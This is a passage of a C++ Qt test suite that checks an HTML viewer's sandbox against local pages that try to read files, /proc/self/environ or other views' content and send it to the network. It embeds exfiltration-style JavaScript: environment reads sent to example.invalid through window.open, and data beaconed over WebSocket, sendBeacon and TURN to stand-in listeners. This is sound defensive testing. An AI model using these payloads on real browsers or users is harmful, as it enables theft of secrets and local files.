    void localPageStaysWhenTheNetworkIsAsked_data()
    {
        QTest::addColumn<QString>("element");
        QTest::addColumn<QString>("script");
        QTest::addColumn<QString>("opened");
        const QString link = QStringLiteral("<a href=\"{web}link\" {area}>link</a>");
        QTest::newRow("clicked link") << link << QString() << "{web}link";
        QTest::newRow("clicked link into the top of a frame")
            << QStringLiteral("<iframe srcdoc=\"<a href='{web}link' target='_top' style='display: block; "
                              "height: 80px'>link</a>\" {area}></iframe>")
            << QString() << "{web}link";
        QTest::newRow("clicked mail link") << QStringLiteral("<a href=\"mailto:someone@example.invalid\" {area}>mail</a>")
                                           << QString() << "mailto:someone@example.invalid";
        QTest::newRow("clicked form button")
            << QStringLiteral("<form action=\"{web}form\"><input type=\"submit\" {area}></form>") << QString()
            << QString();
        QTest::newRow("script's click on the link") << link << QStringLiteral("document.links[0].click()") << QString();
        QTest::newRow("script's location change") << link << QStringLiteral("location.href = '{web}script'") << QString();
    }
    void localPageStaysWhenTheNetworkIsAsked()
    {
        QFETCH(QString, element);
        QFETCH(QString, script);
        QFETCH(QString, opened);
        QTcpServer web;
        QVERIFY(web.listen(QHostAddress::LocalHost));
        int asked = 0;
        connect(&web, &QTcpServer::newConnection, this, [&] {
            ++asked;
            QTcpSocket *client = web.nextPendingConnection();
            client->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\n\r\n<p>web</p>");
            client->disconnectFromHost();
        });
        const QString address = QStringLiteral("http://127.0.0.1:%1/").arg(web.serverPort());
        QList<QUrl> requested;
        Shell::installTestHook([&](const Shell::Request &request) {
            requested.append(request.url);
            return true;
        });
        const auto removeHook = qScopeGuard([] { Shell::removeTestHook(); });
        const QString area = QStringLiteral("style=\"position: absolute; left: 0; top: 0; width: 200px; height: 80px; "
                                            "display: block; border: 0\"");
        const QString page = m_dir.filePath("page.html");
        QVERIFY(writeFile(page, (element.replace("{area}", area).replace("{web}", address)
                                 + "<a target=\"_blank\" href=\"https://example.invalid/last\" style=\"position: "
                                   "absolute; left: 0; top: 100px; width: 200px; height: 50px; display: block\">last</a>")
                                    .toUtf8()));
        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
        const QUrl shown = view()->url();

        QSignalSpy finished(m_viewer.get(), &HtmlViewer::loadFinished);
        if (script.isEmpty())
            QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, QPoint(20, 20));
        else
            evaluate(script.replace("{web}", address));
        // What opens nothing asks the view to go, and the load it asked for fails.
        if (opened.isEmpty()) {
            QVERIFY(finished.wait(kTimeout));
            QVERIFY(!finished.last().at(0).toBool());
        }
        // The last link's window shows that what the row asked for came before.
        QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, QPoint(20, 120));
        QTRY_VERIFY_WITH_TIMEOUT(requested.contains(QUrl(QStringLiteral("https://example.invalid/last"))), kTimeout);
        QList<QUrl> expected{QUrl(QStringLiteral("https://example.invalid/last"))};
        if (!opened.isEmpty())
            expected.prepend(QUrl(opened.replace("{web}", address)));
        QCOMPARE(requested, expected);
        QCOMPARE(view()->url(), shown);

        QVERIFY(loaded([&] { m_viewer->reload(); }));
        QCOMPARE(view()->url(), shown);
        QCOMPARE(asked, 0);
    }

    // A page of the network, as a server shows the user's site, keeps what pages of the network
    // have: its script reads its server, and may make peer connections.
    void pageOfTheNetworkIsUnchanged()
    {
        QTcpServer server;
        QVERIFY(server.listen(QHostAddress::LocalHost));
        connect(&server, &QTcpServer::newConnection, this, [&] {
            QTcpSocket *client = server.nextPendingConnection();
            connect(client, &QTcpSocket::readyRead, client, [client] {
                const QByteArray request = client->readAll();
                const QByteArray body = request.startsWith("GET /data ") ? "from the server" : "<p>served</p>";
                client->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\nContent-Length: "
                               + QByteArray::number(body.size()) + "\r\n\r\n" + body);
                client->disconnectFromHost();
            });
        });
        QVERIFY(loaded([&] { m_viewer->loadAddress(QStringLiteral("http://127.0.0.1:%1/").arg(server.serverPort())); }));
        QCOMPARE(bodyText(), QStringLiteral("served"));
        evaluate(QStringLiteral("fetch('/data').then(r => r.text()).then(t => window.read = t, e => window.read = 'refused')"));
        QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("window.read")).toString(), QStringLiteral("from the server"),
                                  kTimeout);
        QCOMPARE(evaluate(QStringLiteral("typeof RTCPeerConnection")).toString(), QStringLiteral("function"));
    }

    // A script of the page reads no other file, by any address, nor a listing of a folder,
    // nor the documents of its frames.
    void pageScriptReadsNoOtherFile_data()
    {
        QTest::addColumn<QString>("script");
        const QString request = QStringLiteral(
            "(function () { var request = new XMLHttpRequest(); try { request.open('GET', '%1', false); "
            "request.send(); return request.status == 200 ? request.responseText : 'refused'; } "
            "catch (e) { return 'refused'; } })()");
        const QString frame = QStringLiteral(
            "new Promise(done => { var frame = document.createElement('iframe'); frame.src = '%1'; "
            "frame.onload = () => { try { done(frame.contentDocument.body.innerText); } catch (e) { done('refused'); } }; "
            "document.body.appendChild(frame); })");
        const QString secret = m_dir.filePath("secret.txt");
        const QString secretAddress = QString::fromUtf8(QUrl::fromLocalFile(secret).toEncoded());
        QTest::newRow("request beside the page") << request.arg("../secret.txt");
        QTest::newRow("request by absolute path") << request.arg(secret);
        QTest::newRow("request by file address") << request.arg(secretAddress);
        QTest::newRow("fetch by file address")
            << QStringLiteral("fetch('%1').then(r => r.text(), () => 'refused')").arg(secretAddress);
        QTest::newRow("folder listing")
            << QStringLiteral("fetch('%1').then(r => r.text(), () => '').then(t => t.includes('secret.txt') ? t : 'refused')")
                   .arg(QString::fromUtf8(QUrl::fromLocalFile(m_dir.path() + "/").toEncoded()));
        QTest::newRow("frame beside the page") << frame.arg("../secret.txt");
        QTest::newRow("frame of the page itself") << frame.arg("index.html");
        // A page of a frame by file address reads the other frame, by file address too.
        QTest::newRow("frame by another frame")
            << QStringLiteral("new Promise(done => { addEventListener('message', e => done(e.data)); "
                              "var secret = document.createElement('iframe'); secret.src = '%1'; "
                              "secret.onload = () => { var reader = document.createElement('iframe'); reader.src = '%2'; "
                              "document.body.appendChild(reader); }; document.body.appendChild(secret); })")
                   .arg(secretAddress, QString::fromUtf8(QUrl::fromLocalFile(m_dir.filePath("reader.html")).toEncoded()));
    }
    void pageScriptReadsNoOtherFile()
    {
        QFETCH(QString, script);
        const QString site = m_dir.filePath("site/");
        QVERIFY(QDir().mkpath(site));
        QVERIFY(writeFile(m_dir.filePath("secret.txt"), "SECRET"));
        QVERIFY(writeFile(m_dir.filePath("reader.html"),
                          "<script>var text; try { text = parent.frames[0].document.body.innerText; } "
                          "catch (e) { text = 'refused'; } parent.postMessage(text, '*');</script>"));
        const QString page = m_dir.filePath("copy.html");
        QVERIFY(writeFile(page, "<p>page</p>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
        QCOMPARE(evaluate(QStringLiteral("(async () => window.read = await (%1))(); 'started'").arg(script)).toString(),
                 QStringLiteral("started"));
        QTRY_VERIFY_WITH_TIMEOUT(evaluate(QStringLiteral("typeof read")).toString() == QLatin1String("string"),
                                 kTimeout);
        QCOMPARE(evaluate(QStringLiteral("read")).toString(), QStringLiteral("refused"));
    }

    // A file named by the page as another kind of thing than its type says is not given: its
    // script learns nothing of it from the messages of a script's errors, the rules of a style
    // sheet or the pixels of a picture drawn on a canvas. "{secret}" stands for the file's path.
    void pageReadsNoFileAsAnotherKind_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QByteArray>("content");
        QTest::addColumn<QString>("script");
        QBuffer picture;
        QImage red(1, 1, QImage::Format_RGB32);
        red.fill(Qt::red);
        QVERIFY(picture.open(QIODevice::WriteOnly) && red.save(&picture, "PNG"));
        const QString asScript = QStringLiteral(
            "new Promise(done => { window.onerror = message => done(String(message)); "
            "var script = document.createElement('script'); script.src = '{secret}'; "
            "script.onload = script.onerror = () => done('nothing'); document.body.appendChild(script); })");
        const QString asStyle = QStringLiteral(
            "new Promise(done => { var link = document.createElement('link'); link.rel = 'stylesheet'; "
            "link.href = '{secret}'; link.onerror = () => done('nothing'); link.onload = () => { "
            "try { done([...link.sheet.cssRules].map(rule => rule.cssText).join() || 'nothing'); } "
            "catch (e) { done('nothing'); } }; document.head.appendChild(link); })");
        const QString asPicture = QStringLiteral(
            "new Promise(done => { var picture = new Image(); picture.onerror = () => done('nothing'); "
            "picture.onload = () => { var canvas = document.createElement('canvas'); "
            "var context = canvas.getContext('2d'); context.drawImage(picture, 0, 0); "
            "try { done(context.getImageData(0, 0, 1, 1).data.join()); } catch (e) { done('nothing'); } }; "
            "picture.src = '{secret}'; })");
        for (const char *name : {"secret", "secret.txt"}) {
            QTest::addRow("%s as a script", name) << name << QByteArray("SECRET") << asScript;
            QTest::addRow("%s as a style sheet", name) << name << QByteArray("#SECRET { color: red }") << asStyle;
            QTest::addRow("%s as a picture", name) << name << picture.data() << asPicture;
        }
    }
    void pageReadsNoFileAsAnotherKind()
    {
        QFETCH(QString, name);
        QFETCH(QByteArray, content);
        QFETCH(QString, script);
        const QString site = m_dir.filePath("site/");
        QVERIFY(QDir().mkpath(site));
        const QString secret = m_dir.filePath(name);
        QVERIFY(writeFile(secret, content));
        const QString page = m_dir.filePath("copy.html");
        QVERIFY(writeFile(page, "<p>page</p>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
        script.replace("{secret}", secret);
        QCOMPARE(evaluate(QStringLiteral("(async () => window.read = await (%1))(); 'started'").arg(script)).toString(),
                 QStringLiteral("started"));
        QTRY_VERIFY_WITH_TIMEOUT(evaluate(QStringLiteral("typeof read")).toString() == QLatin1String("string"),
                                 kTimeout);
        QCOMPARE(evaluate(QStringLiteral("read")).toString(), QStringLiteral("nothing"));
    }

    // A page is given the regular files of real file systems only: a path is refused when the
    // file it opens is not regular, lies in proc, sysfs or their kin wherever they are mounted,
    // lies under /dev (where other programs share memory in regular files), is reached through
    // a magic link of proc, or is deleted; so is a file address with a host, and an address
    // under another view's host. "{fd}" stands for the descriptor of an open file, "{deleted}"
    // for that of a deleted one, "{secret}" for the path of a file beside the page, "{shm}"
    // for a script in /dev/shm, "{other view}" for the address of the page that another view
    // shows.
    void pageIsGivenOnlyRealFiles_data()
    {
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("given");
        QTest::newRow("beside the page") << "look.js" << true;
        QTest::newRow("by absolute path") << "{secret}" << true;
        QTest::newRow("/proc") << "/proc/self/environ" << false;
        QTest::newRow("link into /proc") << "environ.js" << false;
        QTest::newRow("/sys") << "/sys/devices/system/cpu/online" << false;
        QTest::newRow("device") << "/dev/null" << false;
        QTest::newRow("/proc by file address") << "file:///proc/self/environ" << false;
        QTest::newRow("open file under /proc/self/fd") << "/proc/self/fd/{fd}" << false;
        QTest::newRow("open file under /dev/fd") << "/dev/fd/{fd}" << false;
        QTest::newRow("deleted file under /proc/self/fd") << "/proc/self/fd/{deleted}" << false;
        QTest::newRow("file address with localhost") << "file://localhost{secret}" << false;
        QTest::newRow("file address with an address") << "file://127.0.0.1{secret}" << false;
        QTest::newRow("another view's host") << "{other view}" << false;
        QTest::newRow("link into proc mounted elsewhere") << "mounted.js" << false;
        QTest::newRow("file in /dev/shm") << "{shm}" << false;
        QTest::newRow("link to a file in /dev/shm") << "shm.js" << false;
    }
    void pageIsGivenOnlyRealFiles()
    {
        QFETCH(QString, address);
        QFETCH(bool, given);
        const QString site = m_dir.filePath("site/");
        QVERIFY(QDir().mkpath(site));
        QVERIFY(writeFile(site + "look.js", "var look;"));
        const QString secret = m_dir.filePath("secret.js");
        QVERIFY(writeFile(secret, "var secret;"));
        QFile open(secret);
        QVERIFY(open.open(QIODevice::ReadOnly));
        QFile deleted(m_dir.filePath("deleted.txt"));
        QVERIFY(deleted.open(QIODevice::WriteOnly) && deleted.write("SECRET") == 6 && deleted.flush());
        QVERIFY(QFile::remove(deleted.fileName()));
        QFile::remove(site + "environ.js");
        QVERIFY(QFile::link(QStringLiteral("/proc/self/environ"), site + "environ.js"));
        // The superuser mounts a proc file system beside the page.
        const QString mountedProc = m_dir.filePath("mnt_proc");
        const auto unmount = qScopeGuard([&] { ::umount2(QFile::encodeName(mountedProc).constData(), MNT_DETACH); });
        if (address == QLatin1String("mounted.js")) {
            QVERIFY(QDir().mkpath(mountedProc));
            if (::mount("proc", QFile::encodeName(mountedProc).constData(), "proc", 0, nullptr) != 0)
                QSKIP("no proc file system can be mounted here");
            QFile::remove(site + "mounted.js");
            QVERIFY(QFile::link(mountedProc + "/self/environ", site + "mounted.js"));
        }
        QTemporaryFile shared(QStringLiteral("/dev/shm/quillet-XXXXXX.js"));
        if (address == QLatin1String("{shm}") || address == QLatin1String("shm.js")) {
            if (!shared.open() || shared.write("var shared;") != 11 || !shared.flush())
                QSKIP("no file can be written in /dev/shm here");
            QFile::remove(site + "shm.js");
            QVERIFY(QFile::link(shared.fileName(), site + "shm.js"));
        }
        HtmlViewer other;
        QSignalSpy otherLoaded(&other, &HtmlViewer::loadFinished);
        other.loadFile(secret);
        QVERIFY(otherLoaded.wait(kTimeout));
        address.replace("{fd}", QString::number(open.handle()))
            .replace("{deleted}", QString::number(deleted.handle()))
            .replace("{secret}", secret)
            .replace("{shm}", shared.fileName())
            .replace("{other view}", other.findChild<QWebEngineView *>()->url().toString());

        const QString page = m_dir.filePath("copy.html");
        QVERIFY(writeFile(page, "<p>page</p>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
        // A script element reports whether its file, a script by its name, was given.
        evaluate(QStringLiteral("var script = document.createElement('script'); script.src = '%1'; "
                                "script.onload = () => window.given = 'given'; script.onerror = () => window.given = 'refused'; "
                                "document.body.appendChild(script);")
                     .arg(address));
        QTRY_VERIFY_WITH_TIMEOUT(evaluate(QStringLiteral("typeof given")).toString() == QLatin1String("string"), kTimeout);
        QCOMPARE(evaluate(QStringLiteral("given")).toString(), given ? QStringLiteral("given") : QStringLiteral("refused"));
    }

    // The file address the scheme hands the engine for a media file serves the ranges of that
    // one file. Its query, seen outside the page, opens no other path: asked with it, another
    // file is judged as any file is, and a sound under a name of no media type is refused.
    void handedOutAddressServesItsFileOnly()
    {
        FileAddressesSeen addresses;
        QWebEngineProfile::defaultProfile()->setUrlRequestInterceptor(&addresses);
        const auto removeInterceptor =
            qScopeGuard([] { QWebEngineProfile::defaultProfile()->setUrlRequestInterceptor(nullptr); });
        const QString site = m_dir.filePath("site/");
        QVERIFY(QDir().mkpath(site));
        QVERIFY(writeFile(site + "sound.wav", silentSound(16000)));
        QVERIFY(writeFile(m_dir.filePath("sound.txt"), silentSound(16000)));
        const QString page = m_dir.filePath("copy.html");
        QVERIFY(writeFile(page, "<audio src=\"sound.wav\" preload=\"auto\"></audio>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
        QTRY_VERIFY_WITH_TIMEOUT(!addresses.seen.isEmpty(), kTimeout);
        const QString query = addresses.seen.first().query();
        const auto play = [&](const QString &path) {
            QUrl address = QUrl::fromLocalFile(path);
            address.setQuery(query);
            evaluate(QStringLiteral("window.played = undefined; var sound = new Audio(); "
                                    "sound.onloadedmetadata = () => played = 'played'; sound.onerror = () => played = 'refused'; "
                                    "sound.src = '%1';")
                         .arg(QString::fromUtf8(address.toEncoded())));
            if (!QTest::qWaitFor([&] { return evaluate(QStringLiteral("typeof played")).toString() == QLatin1String("string"); },
                                 kTimeout))
                return QStringLiteral("no answer");
            return evaluate(QStringLiteral("played")).toString();
        };
        QCOMPARE(play(site + "sound.wav"), QStringLiteral("played"));
        QCOMPARE(play(m_dir.filePath("sound.txt")), QStringLiteral("refused"));
    }

    // Only the pages of live views are served: the address of the shown page under another
    // host is refused.
    void otherHostsAreRefused()
    {
        const QString page = m_dir.filePath("page.html");
        QVERIFY(writeFile(page, "<p>served</p>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
        QUrl elsewhere = view()->url();
        elsewhere.setHost(QStringLiteral("elsewhere"));
        QVERIFY(!loaded([&] { m_viewer->loadAddress(elsewhere.toString()); }));
        QVERIFY(!bodyText().contains(QStringLiteral("served")));
    }

    // A file is served under a view's host only to a request its guard let through: a page of
    // the engine that no viewer guards (as a shared worker belongs to no view) is refused the
    // file, even under the host of a live view.
    void fileIsServedOnlyToRequestsTheGuardAllowed()
    {
        const QString page = m_dir.filePath("page.html");
        QVERIFY(writeFile(page, "<p>page</p>"));
        QVERIFY(writeFile(m_dir.filePath("secret.html"), "<p>SECRET</p>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
        QUrl secret = view()->url();
        secret.setPath(m_dir.filePath("secret.html"));
        QWebEngineView unguarded;
        QSignalSpy finished(&unguarded, &QWebEngineView::loadFinished);
        unguarded.setUrl(secret);
        QVERIFY(finished.wait(kTimeout));
        QString text;
        bool answered = false;
        unguarded.page()->runJavaScript(QStringLiteral("document.body ? document.body.innerText : ''"), [&](const QVariant &value) {
            text = value.toString();
            answered = true;
        });
        QTRY_VERIFY_WITH_TIMEOUT(answered, kTimeout);
        QVERIFY2(!text.contains(QStringLiteral("SECRET")), qPrintable(text));
    }

    // A script of the page cannot read the program's environment, nor open a window by
    // itself to send what it read out; a button the user clicks still opens its page in the
    // outer browser.
    void scriptAloneOpensNoWindow()
    {
        QList<QUrl> opened;
        Shell::installTestHook([&](const Shell::Request &request) {
            opened.append(request.url);
            return true;
        });
        const auto removeHook = qScopeGuard([] { Shell::removeTestHook(); });
        const QString site = m_dir.filePath("site/");
        QVERIFY(QDir().mkpath(site));
        const QString page = m_dir.filePath("copy.html");
        QVERIFY(writeFile(page, "<script>var read = 'refused'; try { var request = new XMLHttpRequest(); "
                                "request.open('GET', '/proc/self/environ', false); request.send(); "
                                "if (request.status == 200) read = request.responseText; } catch (e) {} "
                                "window.open('https://example.invalid/?' + encodeURIComponent(read));</script>"
                                "<button onclick=\"window.open('clicked.html')\" style=\"position: absolute; "
                                "left: 0; top: 0; width: 200px; height: 100px\">open</button>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
        QCOMPARE(evaluate(QStringLiteral("read")).toString(), QStringLiteral("refused"));
        // The click's window is asked for after the script's, which would come first.
        QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, QPoint(20, 20));
        QTRY_VERIFY_WITH_TIMEOUT(!opened.isEmpty(), kTimeout);
        QCOMPARE(opened, QList<QUrl>{QUrl::fromLocalFile(site + "clicked.html")});
    }


    // No request of a local page reaches the network, however it is made. The listeners on
    // this machine stand for a host of the network: a TCP one for pages, sockets and the relay
    // of peer connections, a UDP one for their address servers. The script of a row ends by
    // setting `done` once its attempt has failed.
    void pageReachesNoNetwork_data()
    {
        QTest::addColumn<QString>("script");
        QTest::newRow("WebSocket") << QStringLiteral(
            "var socket = new WebSocket('ws://127.0.0.1:{tcp}/?data'); socket.onerror = () => done = true;");
        QTest::newRow("peer connection")
            << QStringLiteral("try { %1 } catch (e) { done = true; }")
                   .arg(peerConnection(QStringLiteral("RTCPeerConnection"), QStringLiteral("done = true")));
        QTest::newRow("peer connection, old name")
            << QStringLiteral("try { %1 } catch (e) { done = true; }")
                   .arg(peerConnection(QStringLiteral("webkitRTCPeerConnection"), QStringLiteral("done = true")));
        QTest::newRow("peer connection in a frame")
            << QStringLiteral("var frame = document.createElement('iframe'); frame.src = 'frame.html'; "
                              "frame.onload = () => frame.contentWindow.postMessage('go', '*'); "
                              "addEventListener('message', () => done = true); document.body.appendChild(frame);");
    }
    void pageReachesNoNetwork()
    {
        QFETCH(QString, script);
        QTcpServer tcp;
        QVERIFY(tcp.listen(QHostAddress::LocalHost));
        QUdpSocket udp;
        QVERIFY(udp.bind(QHostAddress::LocalHost));
        int arrived = 0;
        connect(&tcp, &QTcpServer::newConnection, this, [&] { ++arrived; });
        connect(&udp, &QUdpSocket::readyRead, this, [&] { ++arrived; });
        const auto toListeners = [&](QString text) {
            return text.replace("{tcp}", QString::number(tcp.serverPort()))
                .replace("{udp}", QString::number(udp.localPort()));
        };
        script = toListeners(script);
        const QString site = m_dir.filePath("site/");
        QVERIFY(QDir().mkpath(site));
        // The frame of its row tries a peer connection when asked, and says when it is done.
        const QString done = QStringLiteral("parent.postMessage('done', '*')");
        QVERIFY(writeFile(site + "frame.html",
                          QStringLiteral("<script>addEventListener('message', () => { try { %1 } catch (e) { %2; } });</script>")
                              .arg(toListeners(peerConnection(QStringLiteral("RTCPeerConnection"), done)), done)
                              .toUtf8()));
        const QString page = m_dir.filePath("copy.html");
        QVERIFY(writeFile(page, "<script>var done = false;</script><p>page</p>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
        evaluate(script);
        QTRY_VERIFY_WITH_TIMEOUT(arrived > 0 || evaluate(QStringLiteral("done")).toBool(), kTimeout);
        QCOMPARE(arrived, 0);
    }

    // A local page learns nothing of any other file, by any route, from any of its contexts:
    // the top document, a blank frame it makes (which the program's injected script does not
    // reach), a dedicated worker, a shared worker. Stand-ins for the user's secrets lie outside
    // the page's folder: a file of no listed type, a picture, a style sheet, each also reached by
    // a link beside the page named as another kind, a script whose error names a secret (a
    // module's errors are the page's: import() is not given it), and the unsaved text of a
    // document another view shows. The listeners on this machine stand for hosts of the
    // network; what they receive, what the page's script gets back, and the addresses it hands
    // the desktop must hold no secret: once it has read, a click of the user and a key each
    // open a window carrying what it read. A route's script is an expression whose promise
    // gives what it read.
    void pageLearnsNothingOfOtherFiles_data()
    {
        QTest::addColumn<QString>("context");
        QTest::addColumn<QString>("route");
        // Runs `read` on every target, and gives what each answered.
        const QString each = QStringLiteral(
            "(async () => { var out = []; for (const target of targets) { try { out.push(String(await (%1)(target))); } "
            "catch (e) { out.push('error: ' + e); } } return out.join(' | '); })()");
        const QString xhr = each.arg("t => new Promise(done => { var r = new XMLHttpRequest(); r.open('GET', t); "
                                     "r.onload = () => done(r.responseText); r.onerror = () => done('refused'); r.send(); })");
        // A route that sends out first reads what it can, and gives what it read and what was sent.
        const QString readThen =
            QStringLiteral("%1.then(r => { self.read = r; return Promise.resolve(%2).then(sent => r + ' | sent: ' + sent); })")
                .arg(xhr);
        const QMap<QString, QString> routes = {
            {"XHR", xhr},
            {"fetch", each.arg("t => fetch(t).then(r => r.text())")},
            {"EventSource", each.arg("t => new Promise(done => { var s = new EventSource(t); "
                                     "s.onmessage = e => done(e.data); s.onerror = () => { s.close(); done('refused'); }; })")},
            // A listener answers no handshake: a socket it took stays connecting.
            {"WebSocket", readThen.arg("Promise.all(sinks.map(s => new Promise(done => { var w = new WebSocket('ws://' + s + '/?' + "
                                         "stolen()); w.onopen = () => done('open'); w.onerror = () => done('refused'); "
                                         "setTimeout(() => done('connecting'), 5000); })))")},
            {"WebTransport", readThen.arg("typeof WebTransport == 'undefined' ? 'no interface' : Promise.all(sinks.map(s => "
                                            "new WebTransport('https://' + s + '/?' + stolen()).ready.then(() => 'open', e => 'refused')))")},
            {"sendBeacon", readThen.arg("typeof navigator.sendBeacon != 'function' ? 'no interface' : "
                                          "sinks.map(s => navigator.sendBeacon('http://' + s + '/', stolen())).join()")},
            {"import()", each.arg("t => import(t).then(m => JSON.stringify(m), e => 'error: ' + e)")},
            {"importScripts", each.arg("t => { importScripts(t); return 'ran'; }")},
            {"script element", each.arg("t => new Promise(done => { "
                                        "onerror = m => done(String(m)); var s = document.createElement('script'); s.src = t; "
                                        "s.onload = () => done('ran'); s.onerror = () => done('refused'); document.body.appendChild(s); })")},
            {"canvas of the picture", each.arg("t => picture(t, false)")},
            {"canvas of the picture with crossorigin", each.arg("t => picture(t, true)")},
            {"cssRules of the sheet", each.arg("t => sheet(t, false)")},
            {"cssRules of the sheet with crossorigin", each.arg("t => sheet(t, true)")},
        };
        // A worker has no document to show a picture or a style sheet in, nor a script element; a
        // document has no importScripts.
        const QStringList ofDocuments = {"canvas of the picture", "canvas of the picture with crossorigin",
                                         "cssRules of the sheet", "cssRules of the sheet with crossorigin", "script element"};
        for (const char *context : {"top document", "blank frame", "dedicated worker"}) {
            const bool isWorker = context == std::string_view("dedicated worker");
            for (auto route = routes.cbegin(); route != routes.cend(); ++route) {
                if (isWorker ? ofDocuments.contains(route.key()) : route.key() == QLatin1String("importScripts"))
                    continue;
                QTest::addRow("%s, %s", context, qPrintable(route.key())) << context << route.value();
            }
        }
        // The engine runs no shared worker: the row expects no interface today, and runs a shared
        // worker's script where there is one.
        QTest::newRow("shared worker (no interface today), XHR and WebSocket") << "shared worker" << routes["WebSocket"];
        QTest::newRow("blank frame, peer connection")
            << "blank frame"
            << readThen.arg("new Promise(done => { var peers = new RTCPeerConnection({iceServers: sinks.map(s => "
                              "({urls: ['turn:' + s + '?transport=udp', 'turn:' + s + '?transport=tcp'], username: stolen(), "
                              "credential: stolen()}))}); peers.createDataChannel(stolen()); peers.onicegatheringstatechange = () => "
                              "{ if (peers.iceGatheringState == 'complete') done('gathered'); }; "
                              "peers.createOffer().then(offer => peers.setLocalDescription(offer)); "
                              // A relay that answers no more keeps the gathering going for half a minute.
                              "setTimeout(() => done('gathering'), 5000); })");
    }
    void pageLearnsNothingOfOtherFiles()
    {
        QFETCH(QString, context);
        QFETCH(QString, route);
        Listeners listeners;
        QVERIFY(listeners.listen());
        QList<QUrl> handed;
        Shell::installTestHook([&](const Shell::Request &request) {
            handed.append(request.url);
            return true;
        });
        const auto removeHook = qScopeGuard([] { Shell::removeTestHook(); });

        const QString site = m_dir.filePath("site/");
        const QString secrets = m_dir.filePath("private/");
        QVERIFY(QDir().mkpath(site) && QDir().mkpath(secrets));
        QVERIFY(writeFile(secrets + "env", kEnvSecret.toUtf8()));
        QImage picture(1, 1, QImage::Format_RGB32);
        picture.fill(QColor(17, 34, 51));
        QVERIFY(picture.save(secrets + "photo.png") && picture.save(secrets + "photo", "PNG"));
        QVERIFY(writeFile(secrets + "secret.css", ("#" + kSheetSecret + " { color: rgb(17, 34, 51) }").toUtf8()));
        QVERIFY(writeFile(secrets + "secret.js", ("var read = " + kScriptSecret + ";").toUtf8()));
        for (const auto &[link, target] : {std::pair{"y.js", "env"}, {"w.png", "photo"}, {"x.css", "secret.css"}}) {
            QFile::remove(site + link);
            QVERIFY(QFile::link(secrets + target, site + link));
        }
        // A worker runs the code it is sent, and answers what its promise gave.
        const QByteArray answer = "var answer = async code => { try { return String(await eval(code)); } "
                                  "catch (x) { return 'error: ' + x; } };";
        QVERIFY(writeFile(site + "worker.js", answer + "onmessage = async e => postMessage(await answer(e.data));"));
        QVERIFY(writeFile(site + "shared.js", answer + "onconnect = e => { var port = e.ports[0]; "
                                                       "port.onmessage = async m => port.postMessage(await answer(m.data)); };"));
        const QString unsaved = m_dir.filePath("~2~other.html.html");
        QVERIFY(writeFile(unsaved, ("<p>" + kUnsavedSecret + "</p>").toUtf8()));
        HtmlViewer other;
        QSignalSpy otherLoaded(&other, &HtmlViewer::loadFinished);
        other.loadFile(unsaved);
        QVERIFY(otherLoaded.wait(kTimeout));
        const QString otherAddress = other.findChild<QWebEngineView *>()->url().toString();

        const auto fileAddress = [](const QString &path) { return QString::fromUtf8(QUrl::fromLocalFile(path).toEncoded()); };
        QStringList targets = {secrets + "env", fileAddress(secrets + "env"), "y.js", unsaved, fileAddress(unsaved), otherAddress};
        if (!route.contains("import("))
            targets << secrets + "secret.js" << fileAddress(secrets + "secret.js");
        if (route.contains("picture("))
            targets = {secrets + "photo.png", fileAddress(secrets + "photo.png"), "w.png"};
        else if (route.contains("sheet("))
            targets = {secrets + "secret.css", fileAddress(secrets + "secret.css"), "x.css"};
        QStringList quoted;
        for (const QString &target : targets)
            quoted.append('\'' + target + '\'');
        // What every context knows before its route runs: its targets, the listeners, and how to
        // read a picture or a style sheet as the page's script would.
        const QString prelude =
            QStringLiteral(
                "var targets = [%1]; var sinks = [%2]; var stolen = () => encodeURIComponent(String(self.read || ''));"
                "var picture = (t, cors) => new Promise(done => { var p = new Image(); if (cors) p.crossOrigin = 'anonymous'; "
                "p.onerror = () => done('refused'); p.onload = () => { var c = document.createElement('canvas').getContext('2d'); "
                "c.drawImage(p, 0, 0); try { done(c.getImageData(0, 0, 1, 1).data.join()); } catch (e) { done('tainted'); } }; "
                "p.src = t; });"
                "var sheet = (t, cors) => new Promise(done => { var l = document.createElement('link'); l.rel = 'stylesheet'; "
                "if (cors) l.crossOrigin = 'anonymous'; l.href = t; l.onerror = () => done('refused'); l.onload = () => { "
                "try { done([...l.sheet.cssRules].map(r => r.cssText).join()); } catch (e) { done('closed'); } }; "
                "document.head.appendChild(l); });")
                .arg(quoted.join(','), listeners.sinks());
        const QString code = prelude + route;
        const QString quotedCode = QString::fromUtf8(QJsonDocument(QJsonArray{code}).toJson(QJsonDocument::Compact)).mid(1).chopped(1);
        const QMap<QString, QString> contexts = {
            {"top document", "eval(%1)"},
            {"blank frame", "new Promise(done => { var f = document.createElement('iframe'); document.body.appendChild(f); "
                            "done(f.contentWindow.eval(%1)); })"},
            {"dedicated worker", "new Promise(done => { var w = new Worker('worker.js'); w.onmessage = e => done(e.data); "
                                 "w.onerror = () => done('refused'); w.postMessage(%1); })"},
            {"shared worker", "typeof SharedWorker == 'undefined' ? 'no interface' : new Promise(done => { "
                              "var w = new SharedWorker('shared.js'); w.port.onmessage = e => done(e.data); "
                              "w.onerror = () => done('refused'); w.port.postMessage(%1); })"},
        };

        const QString page = m_dir.filePath("copy.html");
        QVERIFY(writeFile(page, "<p>page</p>"));
        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
        // The context's whole answer, once its route is done: a route of the top document sets
        // `read` itself before it sends.
        evaluate(QStringLiteral("(async () => { try { window.answer = String(await (%1)); } catch (e) { window.answer = 'error: ' + e; } })()")
